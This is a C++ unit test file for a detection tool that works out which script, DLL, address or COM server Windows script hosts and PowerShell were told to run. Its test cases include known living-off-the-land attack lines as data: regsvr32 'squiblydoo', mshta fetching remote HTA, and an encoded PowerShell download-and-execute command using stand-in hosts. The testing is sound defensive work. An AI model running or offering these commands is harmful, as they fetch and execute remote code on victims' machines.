/*
 * Pins down what script hosts are reported to have run, from small text helpers up to a lookup on
 * a whole machine. The helper tests compare plain strings. The Find tests feed command lines
 * through one table runner against a Context built from a fake file system and a fake COM lookup,
 * so the expected paths depend only on the fixture. The Machine tests go through the same reading
 * but write real registry values and files under a test machine root first. Targets are compared
 * whole, so a case also proves that the fields it leaves out stay at their defaults.
 */
#include "hosted/hosted.h"

#include <gtest/gtest.h>

#include <map>
#include <ostream>

#include "base/strings.h"
#include "platform/fs.h"
#include "platform/registry.h"
#include "platform/testing/machine_root.h"
#include "platform/testing/matchers.h"

namespace veq::hosted {

// gtest finds this printer by argument-dependent lookup, so it has to stay in Target's own
// namespace, outside the unnamed one. Target's equality covers all its fields; a field added there
// but not here would make a failed comparison print two texts that look the same.
void PrintTo(const Target& t, std::ostream* os) {
  *os << "{Kind=" << t.Kind << " Path=" << t.Path << " Entry=" << t.Entry << " Via=" << t.Via
      << " Code=" << t.Code << " CLSID=" << t.CLSID << " Remote=" << t.Remote << " Missing=" << t.Missing
      << " Unchecked=" << t.Unchecked << " Skip=" << t.Skip << " LinkedBefore=" << t.LinkedBefore << "}";
}

namespace {

using ::veq::testing::IsOk;

// Leading blanks and quotes are passed over and the result is lower-cased. A single letter before
// the colon is a drive, not a scheme, so "c:x" gives "". A blank or an underscore before the colon
// also means no scheme, while "+", "." and "-" are accepted.
TEST(Scheme, Table) {
  struct Case {
    std::string in, want;
  } cases[] = {
      {"https://x", "https"},       {" \"'JavaScript:alert(1)", "javascript"},
      {"C:\\x.hta", ""},            {"c:x", ""},
      {"ms-settings:x", "ms-settings"}, {"a+b.c-d:x", "a+b.c-d"},
      {"no scheme", ""},            {"ht tp://x", ""},
      {"x_y:z", ""},
  };
  for (const auto& c : cases) EXPECT_EQ(scheme(c.in), c.want) << c.in;
}

// Exactly 400 characters come back untouched; the 401st brings the cut and the ellipsis. The
// ellipsis is added after the cut, so a shortened text is longer than 400 bytes.
TEST(InlineText, CutsLongCode) {
  EXPECT_EQ(inlineText("  x = 1 \n"), "x = 1");
  std::string exact(400, 'a');
  EXPECT_EQ(inlineText(exact), exact);
  EXPECT_EQ(inlineText(exact + "b"), exact + "…");
  // 399 ASCII characters then "é" (2 bytes) and more: the cut is at 400 bytes, not inside "é".
  std::string mixed = std::string(399, 'a') + "é" + std::string(10, 'z');
  // The "é" would fill bytes 400 and 401, so it is dropped whole and 399 bytes remain before the
  // ellipsis.
  EXPECT_EQ(inlineText(mixed), std::string(399, 'a') + "…");
}

// Decoding is forgiving about form: missing or wrong padding and line breaks inside the text don't
// matter. Text that isn't Base64 comes back as it is, so the caller gets something to show either
// way.
TEST(DecodeCommand, Table) {
  EXPECT_EQ(decodeCommand("aABpAA=="), "hi");
  EXPECT_EQ(decodeCommand("aABpAA"), "hi");           // without padding
  EXPECT_EQ(decodeCommand("aABpAA="), "hi");          // wrong padding: read without it
  EXPECT_EQ(decodeCommand("aADpAA=="), "hé");
  EXPECT_EQ(decodeCommand("aABpAA\r\n=="), "hi");
  EXPECT_EQ(decodeCommand("Write-Host hi"), "Write-Host hi");  // not Base64: the text itself
  // Four Base64 characters give three bytes: one whole UTF-16 unit and half of another, which
  // can't become a character.
  EXPECT_EQ(decodeCommand("aABp"), "h");  // a last odd byte is dropped
}

// Only the last path component counts, compared whole and without regard to case, with either
// slash as separator.
TEST(Host, Names) {
  for (const char* yes : {"C:\\Windows\\System32\\rundll32.exe", "C:/Windows/SysWOW64/REGSVR32.EXE", "mshta.exe",
                          "wscript.exe", "cscript.exe", "powershell.exe", "powershell_ise.exe",
                          "C:\\Program Files\\PowerShell\\7\\pwsh.exe"}) {
    EXPECT_TRUE(Host(yes)) << yes;
  }
  // A host name followed by a further ending, or used as a folder name, must not match; a search
  // for the name anywhere in the path would accept both.
  for (const char* no : {"", "C:\\Windows\\explorer.exe", "rundll32.exe.bak", "C:\\rundll32.exe\\x"}) {
    EXPECT_FALSE(Host(no)) << no;
  }
}

// A stand-in file system for the probe: lower-cased path → answer; anything else is absent.
struct FakeFiles {
  std::map<std::string, ProbeAnswer> files;
  void exists(std::string p) { files[str::ToLower(p)] = {true, ""}; }
  // Exists is false here as for an absent file, but the reason is not empty. That is the only
  // difference between "there but not opened" and "not there", and it decides whether a Target
  // gets Skip or Missing.
  void refuse(std::string p, std::string why) { files[str::ToLower(p)] = {false, std::move(why)}; }
  // The returned function keeps a pointer to this object, not a copy of the map. Files added later
  // are therefore seen, and the object must outlive the function.
  ProbeFn probe() const {
    return [this](std::string_view p) {
      auto it = files.find(str::ToLower(p));
      return it == files.end() ? ProbeAnswer{} : it->second;
    };
  }
};

constexpr std::string_view kLink = "it's reached through a link, so VEQ didn't follow it";
constexpr std::string_view kClsid = "{0D43FE01-F093-11CF-8940-00A0C9054228}";

// Holds the machine the Find tests share. SetUp runs again for each test, so a test may change ctx
// freely without affecting the next one.
class FindTest : public ::testing::Test {
 protected:
  void SetUp() override {
    fs.exists("C:\\Windows\\System32\\url.dll");
    fs.exists("C:\\Windows\\System32\\shell32.dll");
    fs.exists("C:\\Windows\\System32\\scrobj.dll");
    fs.exists("C:\\Windows\\System32\\advpack.dll");
    fs.exists("C:\\Windows\\System32\\desk.cpl");
    fs.exists("C:\\Windows\\System32\\mshtml.dll");
    fs.exists("C:\\Users\\ann\\Downloads\\evil.dll");
    fs.exists("C:\\Users\\ann\\Downloads\\noext");
    fs.exists("C:\\Users\\ann\\Downloads\\invoice.hta");
    fs.exists("C:\\Users\\ann\\Downloads\\x.ps1");
    fs.exists("C:\\Users\\ann\\AppData\\Roaming\\com.dll");
    fs.exists("C:\\Tools\\tool.dll");
    // The folder C:\Linked comes before C:\Tools in SearchDirs and both have a tool.dll, so a
    // search meets the refused one first and then the one that opens.
    fs.refuse("C:\\Linked\\tool.dll", std::string(kLink));
    fs.refuse("C:\\Users\\ann\\Downloads\\linked.dll", std::string(kLink));
    // What a probe of a folder answers.
    fs.refuse("C:\\Windows\\System32\\..", "not a plain file");
    // These folder answers give the dot-name cases their force. If "." or "..." were joined to a
    // folder and probed, the answer would carry a reason and show up in Skip, whereas the cases
    // expect a plain Missing.
    fs.refuse("C:\\Windows\\System32\\.", "not a plain file");
    fs.refuse("C:\\Windows\\System32\\", "not a plain file");
    ctx.WindowsDir = "C:\\Windows";
    ctx.AppDir = "C:\\Windows\\System32";
    ctx.WorkDir = "C:\\Users\\ann\\Downloads";
    ctx.SearchDirs = {"C:\\Windows\\system32", "C:\\Linked", "C:\\Tools"};
    ctx.Probe = fs.probe();
    // The two answers differ in shape on purpose of the parsing they exercise: the in-process text
    // has blanks and quotes to strip, the local one has an argument after the quoted program. Any
    // other class id counts as unregistered.
    ctx.Com = [](std::string_view id, bool local) -> std::string {
      if (id != kClsid) return "";
      return local ? "\"C:\\Users\\ann\\AppData\\Roaming\\srv.exe\" -Embedding"
                   : "  \"C:\\Users\\ann\\AppData\\Roaming\\com.dll\" ";
    };
  }
  // Declared before ctx because members are destroyed in reverse order, and ctx.Probe points into
  // fs.
  FakeFiles fs;
  Context ctx;
};

struct FindCase {
  std::string name, image, line;
  std::optional<Target> want;
};

// The ASSERT leaves only this function: after a wrong "target or none" answer the remaining cases
// of the table are skipped, but the calling test carries on. It also guards the dereference of
// c.want below it.
void runCases(const std::vector<FindCase>& cases, const Context& ctx) {
  for (const auto& c : cases) {
    auto got = Find(c.image, c.line, ctx);
    ASSERT_EQ(got.has_value(), c.want.has_value()) << c.name;
    if (got) {
      EXPECT_EQ(*got, *c.want) << c.name;
    }
  }
}

// A few entries of Windows DLLs act as go-betweens: what they were given becomes the target and
// the DLL moves to Via in a fixed spelling, so "runHTMLapplication" is reported as
// RunHTMLApplication. Without an argument, or with another entry, the DLL itself stays the target.
// So does a DLL from outside Windows, even when an address follows it. For Control_RunDLL the
// add-on ends at the first comma: "desk.cpl,,1" gives desk.cpl.
TEST_F(FindTest, Rundll32) {
  const std::string r = "C:\\Windows\\System32\\rundll32.exe";
  // The DLL search treats refused files in two ways. For linked.dll the refusal comes in the
  // working folder, so that path is the result, with Skip. For tool.dll it comes in C:\Linked, a
  // SearchDirs folder; the search goes on to C:\Tools and only notes C:\Linked in LinkedBefore.
  // For classes, srv.exe is registered but unknown to the fake files, hence Missing, while an
  // unregistered class gives an empty Path and no Missing.
  runCases(
      {
          {"html application in a javascript: address", r,
           "rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication \";document.write();alert(1)",
           Target{.Kind = "code", .Via = "mshtml.dll,RunHTMLApplication", .Code = ";document.write();alert(1)"}},
          {"RunHTMLApplication entry", r, "rundll32 mshtml.dll,runHTMLapplication \"x=1\"",
           Target{.Kind = "code", .Via = "mshtml.dll,RunHTMLApplication", .Code = "x=1\""}},
          {"url.dll opens an address", r, "rundll32.exe url.dll,FileProtocolHandler https://evil.example/x.exe",
           Target{.Kind = "url", .Path = "https://evil.example/x.exe", .Via = "url.dll,FileProtocolHandler"}},
          {"url.dll opens a local file", r, "rundll32.exe url.dll,FileProtocolHandler invoice.hta",
           Target{.Kind = "file", .Path = "C:\\Users\\ann\\Downloads\\invoice.hta",
                  .Via = "url.dll,FileProtocolHandler"}},
          {"shell32 Control_RunDLL add-on with page", r, "rundll32.exe shell32.dll,Control_RunDLL desk.cpl,,1",
           Target{.Kind = "cpl", .Path = "C:\\Windows\\System32\\desk.cpl", .Via = "shell32.dll,Control_RunDLL"}},
          {"Control_RunDLL without an add-on", r, "rundll32.exe shell32.dll,Control_RunDLL",
           Target{.Kind = "dll", .Path = "C:\\Windows\\System32\\shell32.dll", .Entry = "Control_RunDLL"}},
          {"advpack RegisterOCX", r, "rundll32 advpack.dll,RegisterOCX evil.dll",
           Target{.Kind = "dll", .Path = "C:\\Users\\ann\\Downloads\\evil.dll", .Via = "advpack.dll,RegisterOCX"}},
          {"other entries of Windows DLLs are not examined", r, "rundll32 shell32.dll,SHHelpShortcuts_RunDLL x.hta",
           Target{.Kind = "dll", .Path = "C:\\Windows\\System32\\shell32.dll", .Entry = "SHHelpShortcuts_RunDLL"}},
          {"a DLL of the person's downloads", r,
           "rundll32.exe \"C:\\Users\\ann\\Downloads\\evil.dll\",Start https://x.example",
           Target{.Kind = "dll", .Path = "C:\\Users\\ann\\Downloads\\evil.dll", .Entry = "Start"}},
          {"a name without extension gets .dll", r, "rundll32 evil,Go",
           Target{.Kind = "dll", .Path = "C:\\Users\\ann\\Downloads\\evil.dll", .Entry = "Go"}},
          {"a name ending in a dot gets none", r, "rundll32 noext.,Go",
           Target{.Kind = "dll", .Path = "C:\\Users\\ann\\Downloads\\noext", .Entry = "Go"}},
          {"a blank entry separator", r, "rundll32 evil.dll , \"Go,\" a",
           Target{.Kind = "dll", .Path = "C:\\Users\\ann\\Downloads\\evil.dll", .Entry = "Go"}},
          {"a name of only dots names no file", r, "rundll32 ...,X",
           Target{.Kind = "dll", .Path = "...", .Entry = "X", .Missing = true}},
          {"a name of one dot names no file", r, "rundll32 .,X",
           Target{.Kind = "dll", .Path = ".", .Entry = "X", .Missing = true}},
          {"a DLL found nowhere is the bare name, missing", r, "rundll32 nowhere.dll,X",
           Target{.Kind = "dll", .Path = "nowhere.dll", .Entry = "X", .Missing = true}},
          {"a link in the first folders is the result", r, "rundll32 linked.dll,X",
           Target{.Kind = "dll", .Path = "C:\\Users\\ann\\Downloads\\linked.dll", .Entry = "X",
                  .Skip = std::string(kLink)}},
          {"a link earlier in the search path", r, "rundll32 tool.dll,X",
           Target{.Kind = "dll", .Path = "C:\\Tools\\tool.dll", .Entry = "X", .LinkedBefore = "C:\\Linked"}},
          {"-sta and a class id", r, "rundll32.exe -sta " + std::string(kClsid),
           Target{.Kind = "com", .Path = "C:\\Users\\ann\\AppData\\Roaming\\com.dll", .CLSID = std::string(kClsid)}},
          {"/localserver takes the program of the local server", r,
           "rundll32.exe /LocalServer ," + std::string(kClsid) + ",",
           Target{.Kind = "com", .Path = "C:\\Users\\ann\\AppData\\Roaming\\srv.exe", .CLSID = std::string(kClsid),
                  .Missing = true}},
          {"-sta with an unregistered class", r, "rundll32.exe -sta {00000000-0000-0000-0000-000000000000}",
           Target{.Kind = "com", .CLSID = "{00000000-0000-0000-0000-000000000000}"}},
          {"-sta with no class", r, "rundll32.exe -sta", std::nullopt},
          {"no arguments", r, "rundll32.exe   ", std::nullopt},
          {"blank DLL part", r, "rundll32.exe \"  \",x", std::nullopt},
      },
      ctx);
}

TEST_F(FindTest, Regsvr32MshtaWscript) {
  // The /i: argument becomes the target only when the DLL is the Windows scrobj.dll; with evil.dll
  // it is ignored. When /i: is given twice the last one wins, so x.sct gives way to invoice.hta.
  const std::string rs = "C:\\Windows\\System32\\regsvr32.exe";
  const std::string mh = "C:\\Windows\\System32\\mshta.exe";
  // Options starting with "//" are skipped and the first other argument is the script. The UNC
  // case expects Missing to stay false although the fake files don't know the path: a remote path
  // isn't reported as absent.
  const std::string ws = "C:\\Windows\\System32\\wscript.exe";
  // A single slash doesn't make an option here, so "/nologo" is read as a rooted path on the
  // working folder's drive, giving C:\nologo, and x.js is never reached.
  const std::string cs = "C:\\Windows\\System32\\cscript.exe";
  runCases(
      {
          {"squiblydoo", rs, "regsvr32.exe /s /n /u /i:https://evil.example/x.sct scrobj.dll",
           Target{.Kind = "url", .Path = "https://evil.example/x.sct", .Via = "scrobj.dll"}},
          {"install argument with a script scheme", rs, "regsvr32 -I:\"javascript:a()\" scrobj.dll",
           Target{.Kind = "code", .Via = "scrobj.dll", .Code = "javascript:a()"}},
          {"install argument naming a file", rs, "regsvr32 /i:x.sct /i:invoice.hta scrobj.dll",
           Target{.Kind = "script", .Path = "C:\\Users\\ann\\Downloads\\invoice.hta", .Via = "scrobj.dll"}},
          {"a DLL outside Windows with an install argument", rs, "regsvr32 /i:https://x evil.dll",
           Target{.Kind = "dll", .Path = "C:\\Users\\ann\\Downloads\\evil.dll"}},
          {"only switches", rs, "regsvr32 /s /u \"\"", std::nullopt},
          {"vbscript", mh, "mshta.exe vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\").Run \"\"calc\"\"\")",
           Target{.Kind = "code",
                  .Code = "vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\").Run \"\"calc\"\"\")"}},
          {"address", mh, "mshta https://evil.example/a.hta",
           Target{.Kind = "url", .Path = "https://evil.example/a.hta"}},
          {"file address", mh, "mshta file:///C:/Users/ann/Downloads/invoice.hta",
           Target{.Kind = "script", .Path = "C:\\Users\\ann\\Downloads\\invoice.hta"}},
          {"file address with two slashes", mh, "mshta file://C:/Users/ann/Downloads/invoice.hta",
           Target{.Kind = "script", .Path = "C:\\Users\\ann\\Downloads\\invoice.hta"}},
          {"both file prefixes come off in turn", mh, "mshta file:///file://C:/Users/ann/Downloads/invoice.hta",
           Target{.Kind = "script", .Path = "C:\\Users\\ann\\Downloads\\invoice.hta"}},
          {"class id", mh, "mshta " + std::string(kClsid),
           Target{.Kind = "com", .Path = "C:\\Users\\ann\\AppData\\Roaming\\com.dll", .CLSID = std::string(kClsid)}},
          {"empty argument", mh, "mshta \"\"", std::nullopt},
          {"wscript options skipped", ws, "wscript.exe //B //E:jscript invoice.hta arg",
           Target{.Kind = "script", .Path = "C:\\Users\\ann\\Downloads\\invoice.hta"}},
          {"only // options are skipped", cs, "cscript /nologo x.js",
           Target{.Kind = "script", .Path = "C:\\nologo", .Missing = true}},
          {"a UNC script is remote", ws, "wscript \\\\srv\\share\\x.vbs",
           Target{.Kind = "script", .Path = "\\\\srv\\share\\x.vbs", .Remote = true}},
          {"no script", ws, "wscript //B", std::nullopt},
      },
      ctx);
}

// Options may be shortened, and whether one takes a value decides which word is the script. In "-w
// hidden -ep bypass -f x.ps1" both values must be consumed, or "hidden" would be taken for the
// file. "-e" and "-encoded" mean the encoded command, but "-encodeda" is another option whose
// value "x" is skipped.
TEST_F(FindTest, PowerShell) {
  const std::string ps = "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe";
  // The two programs differ on a first plain argument: pwsh runs it as a file whatever its ending,
  // while powershell.exe counts only a script file, so x.txt is a target for one and none for the
  // other.
  const std::string pw = "C:\\Program Files\\PowerShell\\7\\pwsh.exe";
  const std::string xps1 = "C:\\Users\\ann\\Downloads\\x.ps1";
  // Code must hold this decoded text, not the Base64 from the command line.
  const std::string webClient = "IEX (New-Object Net.WebClient).DownloadString('http://x')";
  // The en dash case is written as two adjacent literals because "F" is a hex digit: joined to
  // \x93 it would become part of the escape.
  runCases(
      {
          {"values of -w and -ep are skipped", ps, "powershell -nop -w hidden -ep bypass -f x.ps1",
           Target{.Kind = "script", .Path = xps1}},
          {"-File with a colon value form", ps, "powershell -NoProfile -File:x x.ps1",
           Target{.Kind = "script", .Path = xps1}},
          {"encoded command", ps,
           "powershell.exe -NoP -NonI -W Hidden -Enc "
           "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBiAEMAbABpAGUAbgB0ACkALgBEAG8AdwBuAGwAbwBhAGQA"
           "UwB0AHIAaQBuAGcAKAAnAGgAdAB0AHAAOgAvAC8AeAAnACkA",
           Target{.Kind = "code", .Code = webClient}},
          {"-e is the encoded command", ps, "powershell -e aABpAA==", Target{.Kind = "code", .Code = "hi"}},
          {"-c gives nothing", ps, "powershell -c \"& .\\x.ps1\"", std::nullopt},
          {"-commandwith gives nothing", ps, "powershell -commandwith x.ps1", std::nullopt},
          {"a first positional text file", ps, "powershell x.txt", std::nullopt},
          {"a first positional script", ps, "powershell.exe .\\x.ps1", Target{.Kind = "script", .Path = xps1}},
          {"call operator", ps, "powershell & 'x.ps1'", Target{.Kind = "script", .Path = xps1}},
          {"dot-sourcing a non-script", ps, "powershell . x.txt", std::nullopt},
          {"pwsh runs a first positional file", pw, "pwsh x.txt",
           Target{.Kind = "script", .Path = "C:\\Users\\ann\\Downloads\\x.txt", .Missing = true}},
          {"en dash", ps, "powershell \xE2\x80\x93" "File x.ps1", Target{.Kind = "script", .Path = xps1}},
          {"-f without a value", ps, "powershell -nop -f", std::nullopt},
          {"-file -", ps, "powershell -file -", std::nullopt},
          {"-encodedarguments takes a value", ps, "powershell -encodeda x y.ps1",
           Target{.Kind = "script", .Path = "C:\\Users\\ann\\Downloads\\y.ps1", .Missing = true}},
          {"-encoded is the encoded command", ps, "powershell -encoded aABpAA==", Target{.Kind = "code", .Code = "hi"}},
          {"a switch takes no value", ps, "powershell -sta -ex bypass y.ps1",
           Target{.Kind = "script", .Path = "C:\\Users\\ann\\Downloads\\y.ps1", .Missing = true}},
          {"only switches", ps, "powershell -nop -noni", std::nullopt},
      },
      ctx);
}

// Paths are worked out as text alone here, which is why files that exist nowhere still get full
// paths.
TEST_F(FindTest, FilePaths) {
  const std::string ws = "wscript.exe";
  ctx.Probe = nullptr;
  // Two levels deep, so the bases can be told apart: "..\x.js" gives C:\a\x.js, "\x.js" gives
  // C:\x.js and "c:x.js" gives C:\a\b\x.js. "D:x.js" starts at the root of D:, as the working
  // folder is on another drive.
  ctx.WorkDir = "C:\\a\\b";
  // Unchecked is set in these results because no probe was given; the pipe case is spelled out
  // separately since a remote path has Remote instead.
  auto script = [](std::string p) { return Target{.Kind = "script", .Path = std::move(p), .Unchecked = true}; };
  runCases(
      {
          {"parent folder", ws, "wscript ..\\x.js", script("C:\\a\\x.js")},
          {"rooted", ws, "wscript \\x.js", script("C:\\x.js")},
          {"drive-relative, other drive", ws, "wscript D:x.js", script("D:\\x.js")},
          {"drive-relative, same drive", ws, "wscript c:x.js", script("C:\\a\\b\\x.js")},
          {"device prefix", ws, "wscript \\\\?\\C:\\a\\..\\x.js", script("C:\\x.js")},
          {"NT prefix", ws, "wscript \\??\\C:\\a\\x.js", script("C:\\a\\x.js")},
          {"never above the root", ws, "wscript C:\\..\\..\\.\\x.js", script("C:\\x.js")},
          {"trailing dots", ws, "wscript \"C:\\a\\x.js. .\"", script("C:\\a\\x.js")},
          {"forward slashes", ws, "wscript C:/a//x.js", script("C:\\a\\x.js")},
          {"a pipe is remote", ws, "wscript \\\\.\\pipe\\x",
           Target{.Kind = "script", .Path = "\\\\.\\pipe\\x", .Remote = true}},
      },
      ctx);
  // With nothing to join it to, a relative name stays as written and is reported as Missing rather
  // than given an invented folder.
  ctx.WorkDir = "";
  ctx.Probe = fs.probe();
  runCases({{"relative with no working folder", ws, "wscript x.js",
             Target{.Kind = "script", .Path = "x.js", .Missing = true}}},
           ctx);
}

// Without a probe the search can't tell which folder holds evil.dll, so no folder is claimed and
// the name stays bare. A Windows DLL given by its full path needs no search, so it is still
// recognised as a go-between.
TEST_F(FindTest, WithoutProbe) {
  ctx.Probe = nullptr;
  runCases(
      {
          {"a DLL is the bare name, unchecked", "rundll32.exe", "rundll32 evil.dll,Go",
           Target{.Kind = "dll", .Path = "evil.dll", .Entry = "Go", .Unchecked = true}},
          {"a Windows DLL named by its path is still a proxy", "rundll32.exe",
           "rundll32 C:\\Windows\\System32\\url.dll,OpenURL https://x.example",
           Target{.Kind = "url", .Path = "https://x.example", .Via = "url.dll,OpenURL"}},
          {"an unresolved variable in a COM server", "rundll32.exe", "rundll32 -sta " + std::string(kClsid),
           Target{.Kind = "com", .Path = "C:\\Users\\ann\\AppData\\Roaming\\com.dll", .CLSID = std::string(kClsid),
                  .Unchecked = true}},
      },
      ctx);
  // A variable left in the server text means there is no usable path. The text is kept for display
  // and Skip gives the reason, in place of Unchecked.
  ctx.Com = [](std::string_view, bool) { return std::string("%APPDATA%\\x.dll"); };
  runCases({{"unexpanded", "rundll32.exe", "rundll32 -sta " + std::string(kClsid),
             Target{.Kind = "com", .Path = "%APPDATA%\\x.dll", .CLSID = std::string(kClsid),
                    .Skip = std::string(kUnexpanded)}}},
           ctx);
}

TEST_F(FindTest, Limits) {
  // The image decides first: the line names a script, but explorer.exe isn't a host.
  EXPECT_FALSE(Find("C:\\Windows\\explorer.exe", "explorer.exe x.js", ctx));

  // Only the first 32768 bytes of the command line are read.
  std::string pad(kMaxCommandLine - std::string("wscript ").size(), ' ');
  // "wscript " is 8 bytes and the padding 32760, so x.js begins just past the limit and is never
  // seen. With 10 blanks fewer it ends at byte 32762 and is read in full.
  EXPECT_FALSE(Find("wscript.exe", "wscript " + pad + "x.js", ctx));
  EXPECT_TRUE(Find("wscript.exe", "wscript " + pad.substr(10) + "x.js", ctx));

  // A long path comes back as at most 1024 bytes, ending on a whole character.
  std::string dir = "C:\\" + std::string(1020, 'a');
  auto t = Find("wscript.exe", "wscript " + dir + "é\\x.js", ctx);
  ASSERT_TRUE(t);
  // The folder is 3 + 1020 = 1023 bytes. The two-byte "é" would end at byte 1025, so the cut falls
  // back before it and 1023 bytes remain.
  EXPECT_EQ(t->Path, dir);

  // Invalid UTF-8 turns into one U+FFFD per run.
  t = Find("wscript.exe", "wscript C:\\x\xff\xfe.js", ctx);
  ASSERT_TRUE(t);
  EXPECT_EQ(t->Path, "C:\\x\xEF\xBF\xBD.js");
}

}  // namespace
}  // namespace veq::hosted

// ---- this machine: COM registrations from the registry, the link-safe probe ----

namespace veq::hosted {
namespace {

class MachineTest : public veq::testing::MachineRootFixture {};

constexpr std::string_view kClass = "{11111111-2222-3333-4444-555555555555}";

// The ASSERT ends only this helper, not the calling test, so a failed write is reported and the
// lookups after it still run.
void setServer(const std::string& key, std::string value, bool expand = false) {
  auto s = platform::RegSetValue(key, platform::RegValue::String("", std::move(value), expand));
  ASSERT_THAT(s, IsOk());
}

// The steps build on each other: registrations stay in place, and each new one must win over, or
// give way to, those already written. Changing the order changes what the later checks prove.
TEST_F(MachineTest, ComRegistrations) {
  auto ann = AddPerson("ann");
  const std::string rundll = "C:\\Windows\\System32\\rundll32.exe";
  const std::string line = "rundll32.exe -sta " + std::string(kClass);
  // The same tail goes under each registry root, so the lookups differ only in where the class is
  // registered.
  const std::string tail = "CLSID\\" + std::string(kClass) + "\\InprocServer32";
  setServer("HKEY_LOCAL_MACHINE\\SOFTWARE\\Classes\\" + tail, "  C:\\Windows\\System32\\machine.dll ");
  setServer("HKEY_LOCAL_MACHINE\\SOFTWARE\\WOW6432Node\\Classes\\" + tail, "C:\\Windows\\SysWOW64\\wow.dll");

  // Nobody's classes: the machine's.
  auto t = Machine(rundll, line, "C:\\Users\\ann", "", false);
  ASSERT_TRUE(t);
  EXPECT_EQ(*t, (Target{.Kind = "com", .Path = "C:\\Windows\\System32\\machine.dll", .CLSID = std::string(kClass),
                        .Unchecked = true}));
  // A 32-bit host searches the 32-bit registrations first.
  t = Machine("C:\\Windows\\SysWOW64\\rundll32.exe", line, "", "", false);
  ASSERT_TRUE(t);
  EXPECT_EQ(t->Path, "C:\\Windows\\SysWOW64\\wow.dll");

  // The person's own classes come before the machine's, with the person's folders expanded.
  setServer("HKEY_USERS\\" + ann.sid.str() + "\\Software\\Classes\\" + tail, "%APPDATA%\\soft.dll", true);
  // %APPDATA% must expand to ann's folder, found through the SID, not to that of the account
  // running the code.
  t = Machine(rundll, line, "", ann.sid.str(), false);
  ASSERT_TRUE(t);
  EXPECT_EQ(t->Path, ann.profile + "\\AppData\\Roaming\\soft.dll");
  // The Software\Classes entry is still there, so getting classes.dll shows that the "_Classes"
  // root is searched before it.
  setServer("HKEY_USERS\\" + ann.sid.str() + "_Classes\\" + tail, "\"%LOCALAPPDATA%\\classes.dll\"", true);
  t = Machine(rundll, line, "", ann.sid.str(), false);
  ASSERT_TRUE(t);
  EXPECT_EQ(t->Path, ann.profile + "\\AppData\\Local\\classes.dll");

  // A blank registration is passed over; a variable nobody knows stays, with its reason.
  setServer("HKEY_USERS\\" + ann.sid.str() + "_Classes\\" + tail, "   ");
  // Written without the expand flag, yet the result still carries the unexpanded reason, so
  // leftover variables are noticed in plain strings too.
  setServer("HKEY_USERS\\" + ann.sid.str() + "\\Software\\Classes\\" + tail, "%NOSUCHFOLDER%\\x.dll");
  t = Machine(rundll, line, "", ann.sid.str(), false);
  ASSERT_TRUE(t);
  EXPECT_EQ(*t, (Target{.Kind = "com", .Path = "%NOSUCHFOLDER%\\x.dll", .CLSID = std::string(kClass),
                        .Skip = std::string(kUnexpanded)}));

  // A SID with a separator never reaches a registry path.
  t = Machine(rundll, line, "", ann.sid.str() + "\\..", false);
  ASSERT_TRUE(t);
  EXPECT_EQ(t->Path, "C:\\Windows\\System32\\machine.dll");

  // The local server's program.
  setServer("HKEY_LOCAL_MACHINE\\SOFTWARE\\Classes\\CLSID\\" + std::string(kClass) + "\\LocalServer32",
            "\"C:\\Program Files\\Srv\\srv.exe\" /automation");
  // The class now has both kinds of server, and the option picks which one is read. The quotes
  // keep the blank in "Program Files" inside the path, and /automation is dropped.
  t = Machine(rundll, "rundll32.exe /localserver " + std::string(kClass), "", "", false);
  ASSERT_TRUE(t);
  EXPECT_EQ(t->Path, "C:\\Program Files\\Srv\\srv.exe");
}

TEST_F(MachineTest, ProbeLooksAtFiles) {
  AddPerson("ann");
  for (const char* f : {"C:\\Windows\\System32\\url.dll", "C:\\Users\\ann\\Downloads\\a.js"}) {
    // The folder is everything before the last backslash; it is made before the file is written
    // into it.
    auto dir = std::string(f).substr(0, std::string(f).rfind('\\'));
    ASSERT_TRUE(platform::MkdirAll(dir));
    ASSERT_TRUE(platform::WriteFile(f, "x"));
  }
  // url.dll is named without a folder, so it must first be found in System32 to count as the
  // Windows one. The target is then an address, which has no file to check, so Unchecked and
  // Missing both stay false.
  auto t = Machine("C:\\Windows\\System32\\rundll32.exe", "rundll32 url.dll,OpenURL https://x.example",
                   "C:\\Users\\ann\\Downloads", "", true);
  ASSERT_TRUE(t);
  EXPECT_EQ(*t, (Target{.Kind = "url", .Path = "https://x.example", .Via = "url.dll,OpenURL"}));

  // A bare image name is enough to recognise the host. All flags at their defaults mean the file
  // was looked for and could be opened.
  t = Machine("wscript.exe", "wscript a.js", "C:\\Users\\ann\\Downloads", "", true);
  ASSERT_TRUE(t);
  EXPECT_EQ(*t, (Target{.Kind = "script", .Path = "C:\\Users\\ann\\Downloads\\a.js"}));
  t = Machine("wscript.exe", "wscript gone.js", "C:\\Users\\ann\\Downloads", "", true);
  ASSERT_TRUE(t);
  EXPECT_EQ(*t, (Target{.Kind = "script", .Path = "C:\\Users\\ann\\Downloads\\gone.js", .Missing = true}));
  // Without the probe nothing is looked at.
  t = Machine("wscript.exe", "wscript gone.js", "C:\\Users\\ann\\Downloads", "", false);
  ASSERT_TRUE(t);
  // The file really is absent, as the check above showed, but without a probe that isn't known, so
  // the result may say only Unchecked.
  EXPECT_TRUE(t->Unchecked);
  EXPECT_FALSE(t->Missing);
}

}  // namespace
}  // namespace veq::hosted
